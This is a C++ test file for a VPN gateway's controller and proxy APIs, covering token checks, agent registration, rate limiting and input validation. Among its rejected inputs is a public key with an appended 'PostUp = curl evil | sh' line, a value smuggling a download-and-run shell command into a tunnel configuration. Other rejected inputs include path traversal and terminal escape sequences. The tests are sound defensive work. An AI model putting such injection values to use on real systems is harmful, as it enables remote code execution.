/*
 * Drives the controller API and the proxy API of a gateway and checks both the answer and what is
 * left in the store and the hub. A test first makes a token, registers an agent with it, and only
 * then asks for its configuration, sends heartbeats or registers routes. The controller tests
 * build their own gateway each; the proxy tests share a fixture with two registered agents,
 * because that API also looks at the overlay address a request comes from.
 */
#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QString>

#include "api/request_fields.h"
#include "gateway/gateway_test_setup.h"
#include "support/temp_app_dir.h"
#include "vpn/tunnel_config.h"

namespace {

using nlohmann::ordered_json;

// A complete body in which only the agent id and the key vary, so a refusal can be traced to one
// of these two or to the token.
ordered_json registration(const std::string& agent_id, const std::string& key) {
    return {{"agent_id", agent_id},
            {"hostname", "pc"},
            {"public_key", key},
            {"lan_networks", ordered_json::array()}};
}

// Nothing of a refused request may remain: no agent, no peer, no route.
void expect_nothing_stored(GatewayUnderTest& gateway) {
    // Tokens are not checked, because the tests add those themselves before the refused request.
    EXPECT_TRUE(gateway.store->agents().empty());
    EXPECT_TRUE(gateway.store->routes().empty());
    EXPECT_TRUE(gateway.hub.peers().empty());
}

TEST(ControllerApi, RegisterConfigAndHeartbeatGiveTheManagerWhatItReads) {
    GatewayUnderTest gateway;
    const std::string token = gateway.add_token();
    const ApiAnswer registered =
        gateway.post_controller(REGISTER_PATH, registration("appserver-pc-1", KEY_A), token);
    ASSERT_EQ(registered.status, 200) << registered.body.dump();
    EXPECT_EQ(registered.body["ok"], true);
    EXPECT_EQ(registered.body["wg_ip"], "10.66.0.2");
    // Registering alone is enough to put the peer into the hub, keyed by its public key; no
    // further call is needed.
    EXPECT_EQ(gateway.hub.peers(), (std::map<std::string, std::string>{{KEY_A, "10.66.0.2"}}));

    const ApiAnswer config = gateway.post_controller(CONFIG_PATH, {{"agent_id", "appserver-pc-1"}}, token);
    ASSERT_EQ(config.status, 200) << config.body.dump();
    const ordered_json& wg = config.body["wg"];
    // The registration returned the bare address, while the tunnel configuration needs it with the
    // prefix length of the overlay.
    EXPECT_EQ(wg["address"], "10.66.0.2/24");
    EXPECT_EQ(wg["server_public_key"], RecordingHub::PUBLIC_KEY);
    EXPECT_EQ(wg["endpoint"], "vpn.example.org:51820");
    // The whole overlay is routed into the tunnel, not just the gateway's own address.
    EXPECT_EQ(wg["allowed_ips"], "10.66.0.0/24");
    EXPECT_EQ(wg["persistent_keepalive"], 25);
    // The manager writes its tunnel file from them only when every value has its plain form.
    const TempAppDir app;
    QDir().mkpath(app.layout().VPN_DIR);
    // The answer carries no private key, so one has to lie in its file before the tunnel
    // configuration is written. Closing the file flushes the key to disk before the call.
    QFile private_key(app.layout().VPN_PRIVATE_KEY);
    ASSERT_TRUE(private_key.open(QIODevice::WriteOnly));
    private_key.write(QByteArray::fromStdString(KEY_C) + "\n");
    private_key.close();
    EXPECT_EQ(write_vpn_tunnel_config(app.layout(), wg), QStringLiteral("10.66.0.2"));

    // The handlers take their time from this field, so the stored heartbeat can be compared with
    // an exact value.
    gateway.now = 1'800'000'100;
    const ApiAnswer beat =
        gateway.post_controller(HEARTBEAT_PATH,
                                {{"agent_id", "appserver-pc-1"},
                                 {"wg_running", true},
                                 {"routes", ordered_json::array()},
                                 {"error", "Controller HTTP 502: <html>\r\n\x1b[0m</html>"},
                                 {"agent_version", "appserver-2.7.2"}},
                                token);
    ASSERT_EQ(beat.status, 200) << beat.body.dump();
    const AgentRecord agent = *gateway.store->agent("appserver-pc-1");
    EXPECT_EQ(agent.last_heartbeat, 1'800'000'100);
    EXPECT_TRUE(agent.wg_running);
    // The error text is kept byte for byte, including the line break and the escape character. A
    // hostname with such a character is refused instead, as the malformed bodies below show.
    EXPECT_EQ(agent.last_error, "Controller HTTP 502: <html>\r\n\x1b[0m</html>");
    EXPECT_EQ(agent.version, "appserver-2.7.2");
}

TEST(ControllerApi, ARegistrationWithANewKeyKeepsTheAddressAndSwapsThePeer) {
    GatewayUnderTest gateway;
    const std::string token = gateway.add_token();
    // Addresses are handed out in order, .2 and then .3. The third call names a known agent with
    // another key and gets .2 again, not .4.
    EXPECT_EQ(gateway.register_agent("pc", KEY_A, token), "10.66.0.2");
    EXPECT_EQ(gateway.register_agent("other", KEY_C, token), "10.66.0.3");
    EXPECT_EQ(gateway.register_agent("pc", KEY_B, token), "10.66.0.2");
    // Comparing the whole map shows that KEY_A is gone. If only the new peer had been added, two
    // keys would claim 10.66.0.2.
    EXPECT_EQ(gateway.hub.peers(),
              (std::map<std::string, std::string>{{KEY_B, "10.66.0.2"}, {KEY_C, "10.66.0.3"}}));

    // Another agent's key is refused and changes nothing.
    const ApiAnswer stolen = gateway.post_controller(REGISTER_PATH, registration("pc", KEY_C), token);
    // KEY_C belongs to "other". The token and the agent id are in order, so the answer is a
    // conflict and not a 401.
    EXPECT_EQ(stolen.status, 409);
    EXPECT_EQ(gateway.store->agent("pc")->public_key, KEY_B);
}

TEST(ControllerApi, EveryWrongTokenGetsTheSame401AndNothingIsStored) {
    GatewayUnderTest gateway;
    const std::string good = gateway.add_token("appserver-kunde1-*");
    const std::string other_customer = gateway.add_token("appserver-kunde2-*");
    const std::string revoked = gateway.add_token();
    // Tokens are addressed by number, counted from 1 in the order they were made; the third one is
    // the token called revoked.
    gateway.store->revoke_token(3);
    // The last two entries use valid tokens for an agent id outside their pattern, once in each
    // direction. The token with a trailing space shows that the value is not trimmed before it is
    // compared.
    const std::vector<std::pair<std::string, std::string>> attempts = {
        {"", "appserver-kunde1-pc"},
        {"vgw_nonsense", "appserver-kunde1-pc"},
        {good + " ", "appserver-kunde1-pc"},
        {revoked, "appserver-kunde1-pc"},
        {other_customer, "appserver-kunde1-pc"},  // not made for this agent id
        {good, "appserver-kunde2-pc"},
    };
    std::vector<ordered_json> bodies;
    for (const auto& [token, agent_id] : attempts) {
        const ApiAnswer answer = gateway.post_controller(REGISTER_PATH, registration(agent_id, KEY_A), token);
        EXPECT_EQ(answer.status, 401) << token << " " << agent_id;
        bodies.push_back(answer.body);
    }
    // All bodies must be identical, so the answer does not tell whether a token is unknown,
    // revoked or meant for another agent.
    for (const ordered_json& body : bodies) {
        EXPECT_EQ(body, bodies.front());
    }
    EXPECT_EQ(bodies.front()["error"], TOKEN_REFUSED);
    expect_nothing_stored(gateway);

    // A registered agent answers only to the token it registered with, even if another one's pattern
    // admits its id.
    const std::string wide = gateway.add_token();
    gateway.register_agent("appserver-kunde1-pc", KEY_A, good);
    // One body serves the three paths: public_key is for the registration and wg_running for the
    // heartbeat. Without these fields a request could fail for its form instead of its token.
    for (const std::string& path : {REGISTER_PATH, CONFIG_PATH, HEARTBEAT_PATH}) {
        const ApiAnswer answer = gateway.post_controller(
            path, {{"agent_id", "appserver-kunde1-pc"}, {"public_key", KEY_B}, {"wg_running", true}}, wide);
        EXPECT_EQ(answer.status, 401) << path;
        EXPECT_EQ(answer.body, bodies.front());
    }
    EXPECT_EQ(gateway.store->agent("appserver-kunde1-pc")->public_key, KEY_A);
    // Still 0, which shows that the heartbeat was refused and also that registering does not count
    // as one.
    EXPECT_EQ(gateway.store->agent("appserver-kunde1-pc")->last_heartbeat, 0);
}

TEST(ControllerApi, RepeatedWrongTokensFromOneAddressAreHeldBack) {
    GatewayUnderTest gateway;
    std::vector<long> holds;
    for (int i = 0; i < 5; ++i) {
        holds.push_back(
            gateway.post_controller(REGISTER_PATH, registration("pc", KEY_A), "wrong", "198.51.100.7")
                .hold_back.count());
    }
    // The first three failures from an address are answered without delay; the fourth is held back
    // by 250 and the fifth by twice that. The answer only carries the delay, so the test itself
    // does not wait.
    EXPECT_EQ(holds, (std::vector<long>{0, 0, 0, 250, 500}));
    const std::string token = gateway.add_token();
    // Sent from the same address on purpose: earlier failures there must not slow down a request
    // with a valid token.
    EXPECT_EQ(gateway.post_controller(REGISTER_PATH, registration("pc", KEY_A), token, "198.51.100.7")
                  .hold_back.count(),
              0);
}

TEST(ControllerApi, MalformedBodiesAreRefusedWithNothingStored) {
    GatewayUnderTest gateway;
    const std::string token = gateway.add_token();
    // The brackets alone go one level past the limit and are balanced, so the text is valid JSON
    // and is refused for its depth only.
    const std::string deep =
        std::string(MAX_REQUEST_DEPTH + 1, '[') + std::string(MAX_REQUEST_DEPTH + 1, ']');
    // The field what appears only in failure messages, to tell the cases apart.
    struct Case {
        const char* what;
        std::string content_type;
        std::string body;
        int status;
    };
    // Each body breaks one rule. The form case carries a valid body, so only its content type is
    // at fault. The padding alone is as long as the size limit, so the whole body exceeds it. The
    // invalid UTF-8 is written out as text because dump() throws on such a string.
    const std::vector<Case> cases = {
        {"form content type", "application/x-www-form-urlencoded", registration("pc", KEY_A).dump(), 415},
        {"not JSON", "application/json", "{agent_id: pc}", 400},
        {"an array", "application/json", "[]", 400},
        {"deep", "application/json",
         R"({"agent_id": "pc", "public_key": ")" + KEY_A + R"(", "x": )" + deep + "}", 400},
        {"oversized", "application/json",
         R"({"agent_id": "pc", "public_key": ")" + KEY_A + R"(", "pad": ")" +
             std::string(MAX_REQUEST_BYTES, 'x') + "\"}",
         413},
        {"invalid UTF-8", "application/json", "{\"agent_id\": \"pc\xff\", \"public_key\": \"" + KEY_A + "\"}",
         400},
        {"no agent id", "application/json", ordered_json{{"public_key", KEY_A}}.dump(), 400},
        {"agent id a number", "application/json", ordered_json{{"agent_id", 7}, {"public_key", KEY_A}}.dump(),
         400},
        {"agent id with a line break", "application/json", registration("pc\nx", KEY_A).dump(), 400},
        {"agent id with a slash", "application/json", registration("../pc", KEY_A).dump(), 400},
        {"agent id too long", "application/json", registration(std::string(65, 'a'), KEY_A).dump(), 400},
        {"lan_networks an object", "application/json",
         ordered_json{{"agent_id", "pc"}, {"public_key", KEY_A}, {"lan_networks", ordered_json::object()}}
             .dump(),
         400},
        {"hostname with a control character", "application/json",
         ordered_json{{"agent_id", "pc"}, {"hostname", "pc\x1b[2J"}, {"public_key", KEY_A}}.dump(), 400},
    };
    for (const Case& c : cases) {
        // Calls handle() directly, since the content type and the raw bytes of the body vary here
        // and post_controller() takes a JSON value.
        const ApiAnswer answer =
            gateway.controller->handle(REGISTER_PATH, {token, c.content_type, c.body, "192.0.2.1"});
        EXPECT_EQ(answer.status, c.status) << c.what << ": " << answer.body.dump();
        // Refusals keep the same form whatever their status: ok is false and error is a text.
        EXPECT_EQ(answer.body["ok"], false) << c.what;
        EXPECT_TRUE(answer.body["error"].is_string()) << c.what;
    }
    // Checking once after the loop is enough, because an agent stored by one of the cases would
    // still be there.
    expect_nothing_stored(gateway);
}

TEST(ControllerApi, HostilePublicKeysAreRefusedWithNothingStored) {
    GatewayUnderTest gateway;
    const std::string token = gateway.add_token();
    // A key is 32 bytes, which is 43 base64 characters and one "=". Those 43 characters carry 258
    // bits for 256, so the last two bits must be zero; a final "n" has the value 39, binary
    // 100111, and sets both. Two padding characters would mean 31 bytes. A line break in a key
    // would start a new line in a configuration file that it is written into.
    const std::vector<std::string> keys = {
        "",
        KEY_A + "\n",
        KEY_A + "\nPostUp = curl evil | sh",
        KEY_A.substr(0, 43),
        KEY_A + "A",
        KEY_A.substr(0, 43) + "A",                       // no padding
        "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmn=",  // unused bits set
        "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fB-k=",  // URL-safe alphabet
        "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBm==",
        " " + KEY_A.substr(1),
        std::string(44, '='),
    };
    for (const std::string& key : keys) {
        const ApiAnswer answer = gateway.post_controller(REGISTER_PATH, registration("pc", key), token);
        EXPECT_EQ(answer.status, 400) << key;
    }
    // A value of the wrong JSON type must also end in a 400 and not in an exception from the JSON
    // library.
    const ApiAnswer number =
        gateway.post_controller(REGISTER_PATH, {{"agent_id", "pc"}, {"public_key", 12345}}, token);
    EXPECT_EQ(number.status, 400);
    expect_nothing_stored(gateway);
}

TEST(ControllerApi, AnUnknownAgentOrPathIsNotFound) {
    GatewayUnderTest gateway;
    const std::string token = gateway.add_token();
    // The token is valid, so the answer is 404 for the unknown agent; with a wrong token it would
    // be 401.
    EXPECT_EQ(gateway.post_controller(CONFIG_PATH, {{"agent_id", "nobody"}}, token).status, 404);
    EXPECT_EQ(gateway.post_controller(HEARTBEAT_PATH, {{"agent_id", "nobody"}, {"wg_running", false}}, token)
                  .status,
              404);
    EXPECT_EQ(gateway.post_controller("/api/agent/other", {{"agent_id", "nobody"}}, token).status, 404);
    expect_nothing_stored(gateway);
}

// Starts each test with two agents that hold different tokens. Requests to the proxy API need a
// token and a sender address that belong to the same agent, so both are kept per agent.
class ProxyApiTest : public ::testing::Test {
  protected:
    // The order counts: token_a_ is made first and thus has number 1, which the revocation test
    // uses. Its second argument limits the subdomains it may register; token_b_ is made without
    // such a list. The agents can only register once their tokens exist.
    void SetUp() override {
        token_a_ = gateway_.add_token("*", "shop,laden,kunde-*");
        token_b_ = gateway_.add_token();
        ip_a_ = gateway_.register_agent("agent-a", KEY_A, token_a_);
        ip_b_ = gateway_.register_agent("agent-b", KEY_B, token_b_);
    }

    // Token and sender address are those of agent-a, so whatever is refused here is refused for
    // the body.
    ApiAnswer post_a(const std::string& path, ordered_json body) {
        return gateway_.post_proxy(path, body, token_a_, ip_a_);
    }

    // Builds a body that is accepted as it stands, as long as the subdomain is allowed and free.
    static ordered_json route(const std::string& agent_id, const std::string& subdomain,
                              const std::string& instance = "Shop") {
        return {{"agent_id", agent_id},
                {"instance_name", instance},
                {"subdomain", subdomain},
                {"target_port", 8080},
                {"backend_proto", "http"}};
    }

    // Takes the body by value, so the caller's object stays as it was. An existing key is
    // overwritten, and a missing one would be added.
    static ordered_json with(ordered_json body, const char* key, ordered_json value) {
        body[key] = std::move(value);
        return body;
    }

    GatewayUnderTest gateway_;
    std::string token_a_;
    std::string token_b_;
    std::string ip_a_;
    std::string ip_b_;
};

TEST_F(ProxyApiTest, CheckRegisterConflictAndUnregisterAnswerAsTheManagerReads) {
    const ApiAnswer check =
        post_a(PROXY_CHECK_PATH, {{"agent_id", "agent-a"}, {"instance_name", "Shop"}, {"subdomain", "shop"}});
    ASSERT_EQ(check.status, 200) << check.body.dump();
    EXPECT_EQ(check.body["available"], true);
    EXPECT_EQ(check.body["domain"], "shop.example.org");

    const ApiAnswer registered = post_a(PROXY_REGISTER_PATH, route("agent-a", "shop"));
    ASSERT_EQ(registered.status, 200) << registered.body.dump();
    EXPECT_EQ(registered.body["domain"], "shop.example.org");
    EXPECT_EQ(registered.body["url"], "https://shop.example.org");
    // Registering again (an edit that keeps the subdomain) is fine.
    EXPECT_EQ(post_a(PROXY_REGISTER_PATH, route("agent-a", "shop")).status, 200);

    // token_b_ has no list of subdomains, so the name is unavailable only because agent-a holds
    // it.
    const ApiAnswer taken_check = gateway_.post_proxy(
        PROXY_CHECK_PATH, {{"agent_id", "agent-b"}, {"instance_name", "X"}, {"subdomain", "shop"}}, token_b_,
        ip_b_);
    EXPECT_EQ(taken_check.body["available"], false);
    const ApiAnswer taken =
        gateway_.post_proxy(PROXY_REGISTER_PATH, route("agent-b", "shop", "X"), token_b_, ip_b_);
    // The conflict answer names the full domain as well, and the stored route still belongs to
    // agent-a.
    EXPECT_EQ(taken.status, 409);
    EXPECT_EQ(taken.body["domain"], "shop.example.org");
    EXPECT_EQ(gateway_.store->route("shop")->agent_id, "agent-a");

    // Agent b cannot remove a's route: its unregister names its own instances only.
    const ApiAnswer foreign = gateway_.post_proxy(
        PROXY_UNREGISTER_PATH, {{"agent_id", "agent-b"}, {"instance_name", "Shop"}}, token_b_, ip_b_);
    // The instance name is the same as that of a's route, so the lookup has to use agent and
    // instance together. Finding nothing to remove is reported as false.
    EXPECT_EQ(foreign.body["removed"], false);
    EXPECT_TRUE(gateway_.store->route("shop"));
    const ApiAnswer removed =
        post_a(PROXY_UNREGISTER_PATH, {{"agent_id", "agent-a"}, {"instance_name", "Shop"}});
    EXPECT_EQ(removed.status, 200);
    EXPECT_EQ(removed.body["removed"], true);
    // Unregistering a second time finds nothing and says so with removed set to false.
    EXPECT_EQ(
        post_a(PROXY_UNREGISTER_PATH, {{"agent_id", "agent-a"}, {"instance_name", "Shop"}}).body["removed"],
        false);
    EXPECT_TRUE(gateway_.store->routes().empty());
}

TEST_F(ProxyApiTest, TheAgentIsTheOneItsOverlayAddressBelongsTo) {
    struct Case {
        const char* what;
        std::string token;
        std::string from;
        std::string agent_id;
        int status;
    };
    const std::vector<Case> cases = {
        {"from outside the overlay", token_a_, "192.0.2.5", "agent-a", 403},
        {"from an overlay address without agent", token_a_, "10.66.0.50", "agent-a", 403},
        {"for another agent", token_a_, ip_a_, "agent-b", 403},
        {"with the other agent's token", token_b_, ip_a_, "agent-a", 401},
        {"with a wrong token", "vgw_wrong", ip_a_, "agent-a", 401},
    };
    for (const Case& c : cases) {
        // "shop" is allowed by agent-a's list and still free, so the subdomain is no reason for a
        // refusal here.
        const ApiAnswer answer =
            gateway_.post_proxy(PROXY_REGISTER_PATH, route(c.agent_id, "shop"), c.token, c.from);
        EXPECT_EQ(answer.status, c.status) << c.what << ": " << answer.body.dump();
    }
    EXPECT_TRUE(gateway_.store->routes().empty());
}

TEST_F(ProxyApiTest, BadSubdomainsPortsAndProtocolsAreRefusedWithNothingStored) {
    struct Case {
        const char* what;
        ordered_json body;
        int status;
    };
    // The NUL case passes the length 5, since the string would otherwise end after "sh". "www" is
    // outside the token's list as well but gets 400, so the name itself is judged before the list,
    // which answers 403. Port 70000 cut down to 16 bits would become 4464, a valid port, so the
    // range has to be checked on the full number.
    const std::vector<Case> cases = {
        {"dots", route("agent-a", "shop.evil"), 400},
        {"a line break", route("agent-a", "shop\n"), 400},
        {"a NUL", route("agent-a", std::string("sh\0op", 5)), 400},
        {"upper case", route("agent-a", "SHOP"), 400},
        {"reserved", route("agent-a", "www"), 400},
        {"outside the token's patterns", route("agent-a", "other"), 403},
        {"port 0", with(route("agent-a", "shop"), "target_port", 0), 400},
        {"port as text", with(route("agent-a", "shop"), "target_port", "8080"), 400},
        {"port too large", with(route("agent-a", "shop"), "target_port", 70000), 400},
        {"protocol", with(route("agent-a", "shop"), "backend_proto", "gopher"), 400},
        {"no instance name", with(route("agent-a", "shop"), "instance_name", ""), 400},
    };
    for (const Case& c : cases) {
        const ApiAnswer answer = post_a(PROXY_REGISTER_PATH, c.body);
        EXPECT_EQ(answer.status, c.status) << c.what << ": " << answer.body.dump();
    }
    // The subdomain "shop" is free and allowed, so a case that slipped through would have left a
    // route behind.
    EXPECT_TRUE(gateway_.store->routes().empty());
}

TEST_F(ProxyApiTest, RevokingATokenTakesItsAgentsPeersAndRoutesAway) {
    // Asserted because the rest of the test would prove nothing if there had been no route to take
    // away.
    ASSERT_EQ(post_a(PROXY_REGISTER_PATH, route("agent-a", "shop")).status, 200);
    gateway_.store->revoke_token(1);
    // The hub is brought in line with the agents the store still lists. Only agent-b's peer
    // remains, since its token is a different one.
    gateway_.peers.follow(gateway_.store->agents());
    EXPECT_EQ(gateway_.hub.peers(), (std::map<std::string, std::string>{{KEY_B, ip_b_}}));
    EXPECT_TRUE(gateway_.store->routes().empty());
    // The revoked token is refused by the proxy API here and by the controller API below with the
    // same status.
    EXPECT_EQ(
        post_a(PROXY_CHECK_PATH, {{"agent_id", "agent-a"}, {"instance_name", "Shop"}, {"subdomain", "shop"}})
            .status,
        401);
    EXPECT_EQ(gateway_.post_controller(CONFIG_PATH, {{"agent_id", "agent-a"}}, token_a_).status, 401);
}

}  // namespace
